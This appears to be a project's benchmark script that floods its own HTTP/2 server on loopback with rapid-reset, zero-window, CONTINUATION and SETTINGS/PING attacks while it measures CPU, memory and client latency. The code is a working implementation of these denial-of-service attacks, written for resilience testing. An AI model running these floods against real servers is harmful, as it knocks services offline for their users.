#!/usr/bin/env python3
"""Hostile HTTP/2 clients against orvale-server (release build, TLS listener, loopback).

For each attack a fresh server is started; while the attack runs, a normal client on its own
connection sends one GET lookup after another. Reported per attack: the server's CPU (share of
one core, user + system, over the attack), its peak RSS (VmHWM), and the normal client's
p50/p99 latency. Attacks:
  rapid-reset      one connection sends HEADERS + RST_STREAM pairs until the server closes it
                   (or DURATION is up); the server's CPU until then, and over the next
                   DURATION (the connection is gone)
  rapid-reset-loop the same, reconnecting at once each time, for the whole run
  zero-window      CONNS connections (default 400) with SETTINGS_INITIAL_WINDOW_SIZE=0, each
                   asking for 100 batches of 100 addresses and never reading
  continuation     connections that send a head that never ends, reconnecting
  settings         SETTINGS and PING frames by the thousand, never reading the acknowledgements

  python3 server/bench/attacks.py [SERVER_BINARY]

Defaults: build/release/server/orvale-server; DURATION (seconds per attack, default 8), CONNS
(zero-window connections, default 400), ATTACKS (a comma-separated choice of the above). Uses only Python's standard library and openssl(1). Run
it on an older build too, in the same sitting, to compare: the machine's load moves the figures.
"""
import os
import socket
import ssl
import statistics
import struct
import subprocess
import sys
import tempfile
import threading
import time

BINARY = sys.argv[1] if len(sys.argv) > 1 else "build/release/server/orvale-server"
DURATION = float(os.environ.get("DURATION", "8"))
CONNS = int(os.environ.get("CONNS", "400"))
KEY = "bench-key"
HZ = os.sysconf("SC_CLK_TCK")

DATA, HEADERS, RST, SETTINGS, PING, GOAWAY, WINDOW_UPDATE, CONTINUATION = 0, 1, 3, 4, 6, 7, 8, 9
END_STREAM, END_HEADERS = 1, 4


def frame(kind, flags, stream, payload=b""):
    n = len(payload)
    return struct.pack(">BHBBI", n >> 16, n & 0xFFFF, kind, flags, stream) + payload


def literal(name, value):
    return b"\x00" + bytes([len(name)]) + name + bytes([len(value)]) + value


def request_block(post, path, extra=None):
    block = b"\x83\x87" if post else b"\x82\x87"
    block += literal(b":path", path) + literal(b":authority", b"localhost")
    block += literal(b"authorization", b"Bearer " + KEY.encode())
    if extra:
        block += literal(*extra)
    return block


class H2:
    def __init__(self, port, settings=b""):
        ctx = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
        ctx.check_hostname = False
        ctx.verify_mode = ssl.CERT_NONE
        ctx.set_alpn_protocols(["h2"])
        raw = socket.create_connection(("127.0.0.1", port))
        raw.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
        self.sock = ctx.wrap_socket(raw, server_hostname="localhost")
        self.buf = b""
        self.sock.sendall(b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + frame(SETTINGS, 0, 0, settings))

    def send(self, data):
        try:
            self.sock.sendall(data)
            return True
        except OSError:
            return False

    def frames(self, timeout):
        """Frames read within `timeout`; None once the server has closed."""
        self.sock.settimeout(timeout)
        try:
            chunk = self.sock.recv(65536)
        except (socket.timeout, ssl.SSLWantReadError):
            chunk = b"\x00" * 0
            if not self.buf:
                return []
        except OSError:
            return None
        else:
            if not chunk:
                return None
        self.buf += chunk
        out = []
        while len(self.buf) >= 9:
            n = self.buf[0] << 16 | self.buf[1] << 8 | self.buf[2]
            if len(self.buf) < 9 + n:
                break
            out.append((self.buf[3], self.buf[4], struct.unpack(">I", self.buf[5:9])[0] & 0x7FFFFFFF,
                        self.buf[9:9 + n]))
            self.buf = self.buf[9 + n:]
        return out

    def close(self):
        try:
            self.sock.close()
        except OSError:
            pass


def prober(port, stop, latencies):
    """The normal client: one GET after another on one connection."""
    c = H2(port)
    stream = 1
    block = request_block(False, b"/api/v1/lookup?ip=8.8.8.8")
    while not stop.is_set():
        began = time.perf_counter()
        c.send(frame(HEADERS, END_HEADERS | END_STREAM, stream, block))
        done = False
        while not done:
            got = c.frames(5)
            if got is None:
                c.close()
                c, stream = H2(port), -1
                break
            for kind, flags, sid, payload in got:
                if kind == DATA and payload:
                    c.send(frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", len(payload))))
                if kind == SETTINGS and not flags & 1:
                    c.send(frame(SETTINGS, 1, 0))
                if sid == stream and flags & END_STREAM:
                    done = True
        if done:
            latencies.append(time.perf_counter() - began)
        stream += 2
        if stream > 2 ** 30:
            c.close()
            c, stream = H2(port), 1
        time.sleep(0.005)
    c.close()


def cpu_ticks(pid):
    with open(f"/proc/{pid}/stat") as f:
        fields = f.read().rsplit(")", 1)[1].split()
    return int(fields[11]) + int(fields[12])


def vm_hwm_mib(pid):
    with open(f"/proc/{pid}/status") as f:
        for line in f:
            if line.startswith("VmHWM:"):
                return int(line.split()[1]) / 1024
    return -1


def rapid_reset_once(port, stop):
    c = H2(port)
    block = request_block(False, b"/api/v1/lookup?ip=8.8.8.8")
    stream, sent = 1, 0
    while not stop.is_set():
        burst = b"".join(frame(HEADERS, END_HEADERS | END_STREAM, s, block) +
                         frame(RST, 0, s, b"\x00\x00\x00\x08") for s in range(stream, stream + 200, 2))
        stream += 200
        if not c.send(burst):
            break
        sent += 100
        # What the server sends (a HEADERS frame for each answered stream) is read and dropped,
        # or its full write buffer would stop it reading, and the attack with it.
        c.sock.setblocking(False)
        try:
            while c.sock.recv(65536):
                pass
            break  # closed
        except (ssl.SSLWantReadError, BlockingIOError):
            pass
        except OSError:
            break
        c.sock.setblocking(True)
    c.close()
    return sent


def attack_rapid_reset(port, stop, note):
    began = time.time()
    sent = rapid_reset_once(port, stop)
    note.append(f"one connection: {sent} pairs sent before the close, closed after "
                f"{(time.time() - began) * 1000:.0f} ms")


def attack_rapid_reset_loop(port, stop, note):
    connections = sent = 0
    while not stop.is_set():
        sent += rapid_reset_once(port, stop)
        connections += 1
    note.append(f"{connections} connections, {sent} pairs")


def attack_zero_window(port, stop, note):
    body = ('{"ips":[' + ",".join(f'"8.8.{i}.8"' for i in range(100)) + "]}").encode()
    block = request_block(True, b"/api/v1/lookup", (b"content-length", str(len(body)).encode()))
    held = []
    for _ in range(CONNS):
        if stop.is_set():
            break
        c = H2(port, struct.pack(">HI", 4, 0))
        c.send(b"".join(frame(HEADERS, END_HEADERS, s, block) + frame(DATA, END_STREAM, s, body)
                        for s in range(1, 200, 2)))
        held.append(c)
    note.append(f"{len(held)} connections x 100 streams")
    stop.wait()
    for c in held:
        c.close()


def attack_continuation(port, stop, note):
    piece = frame(CONTINUATION, 0, 1, b"a" * 16384)
    connections = 0
    while not stop.is_set():
        c = H2(port)
        c.send(frame(HEADERS, 0, 1, request_block(False, b"/api/v1/lookup?ip=8.8.8.8")))
        while not stop.is_set() and c.send(piece):
            pass
        c.close()
        connections += 1
    note.append(f"{connections} connections")


def attack_settings(port, stop, note):
    flood = (frame(SETTINGS, 0, 0, struct.pack(">HI", 3, 100)) + frame(PING, 0, 0, b"p" * 8)) * 1000
    connections = 0
    while not stop.is_set():
        c = H2(port)
        c.sock.settimeout(1)
        try:
            while not stop.is_set():
                c.sock.sendall(flood)
        except OSError:
            pass
        c.close()
        connections += 1
    note.append(f"{connections} connections")


def run(name, attack, work):
    log = open(os.path.join(work, name + ".log"), "w")
    env = dict(os.environ, ORVALE_SERVER_KEYS=KEY)
    # An older build (the peer to compare with) has no grace to skip.
    grace = ["--drain-grace", "0"] if "--drain-grace" in subprocess.run(
        [BINARY, "--help"], capture_output=True, text=True).stderr else []
    server = subprocess.Popen(
        [BINARY, "--listen", "127.0.0.1:0", "--state", "memory", "--daily-limit", "0",
         "--rate-limit", "0", "--tls-cert", work + "/cert.pem", "--tls-key", work + "/key.pem"] +
        grace, env=env, stderr=subprocess.PIPE, text=True)
    line = ""
    while "https://127.0.0.1:" not in line:
        line = server.stderr.readline()
        if not line:
            sys.exit("orvale-server did not start")
        log.write(line)
    port = int(line.split("https://127.0.0.1:")[1].split("（")[0])
    pump = threading.Thread(target=lambda: [log.write(line) for line in server.stderr], daemon=True)
    pump.start()
    stop, latencies, note = threading.Event(), [], []
    probe = threading.Thread(target=prober, args=(port, stop, latencies))
    probe.start()
    time.sleep(1)
    latencies.clear()
    attack_stop = threading.Event()
    t0, c0 = time.time(), cpu_ticks(server.pid)
    attacker = threading.Thread(target=attack, args=(port, attack_stop, note))
    attacker.start()
    if attack is attack_rapid_reset:
        # Until the budget closes the connection (at most DURATION), then what is left.
        attacker.join(DURATION)
        attack_stop.set()
        attacker.join()
        during = (cpu_ticks(server.pid) - c0) / HZ / (time.time() - t0) * 100
        note.append(f"server CPU until then {during:.0f} %")
        t0, c0 = time.time(), cpu_ticks(server.pid)
        time.sleep(DURATION)
    else:
        time.sleep(DURATION)
    cpu = (cpu_ticks(server.pid) - c0) / HZ / (time.time() - t0) * 100
    hwm = vm_hwm_mib(server.pid)
    attack_stop.set()
    attacker.join()
    stop.set()
    probe.join()
    server.terminate()
    server.wait()
    lat = sorted(latencies)
    p50 = statistics.median(lat) * 1000 if lat else float("nan")
    p99 = lat[min(len(lat) - 1, int(len(lat) * 0.99))] * 1000 if lat else float("nan")
    print(f"| {name} | {cpu:.1f} % | {hwm:.0f} MiB | {len(lat)} | {p50:.1f} ms | {p99:.1f} ms | "
          f"{'; '.join(note)} |", flush=True)


def main():
    if not os.access(BINARY, os.X_OK):
        sys.exit(f"orvale-server not built: {BINARY} (cmake --preset release && "
                 "cmake --build --preset release)")
    with tempfile.TemporaryDirectory(prefix="orvale-attacks-") as work:
        subprocess.run(["openssl", "req", "-x509", "-newkey", "rsa:2048", "-nodes", "-days", "1",
                        "-subj", "/CN=localhost", "-keyout", work + "/key.pem", "-out",
                        work + "/cert.pem"], check=True, capture_output=True)
        print(f"{os.cpu_count()} cores, {DURATION:.0f} s per attack")
        print("| attack | server CPU (1 core = 100 %) | peak RSS | probes | p50 | p99 | notes |")
        print("|---|---|---|---|---|---|---|")
        run("none (baseline)", lambda port, stop, note: stop.wait(), work)
        wanted = os.environ.get("ATTACKS", "").split(",") if os.environ.get("ATTACKS") else None
        for name, attack in [("rapid-reset", attack_rapid_reset),
                             ("rapid-reset-loop", attack_rapid_reset_loop),
                             ("zero-window", attack_zero_window),
                             ("continuation", attack_continuation),
                             ("settings", attack_settings)]:
            if wanted is None or name in wanted:
                run(name, attack, work)


if __name__ == "__main__":
    main()
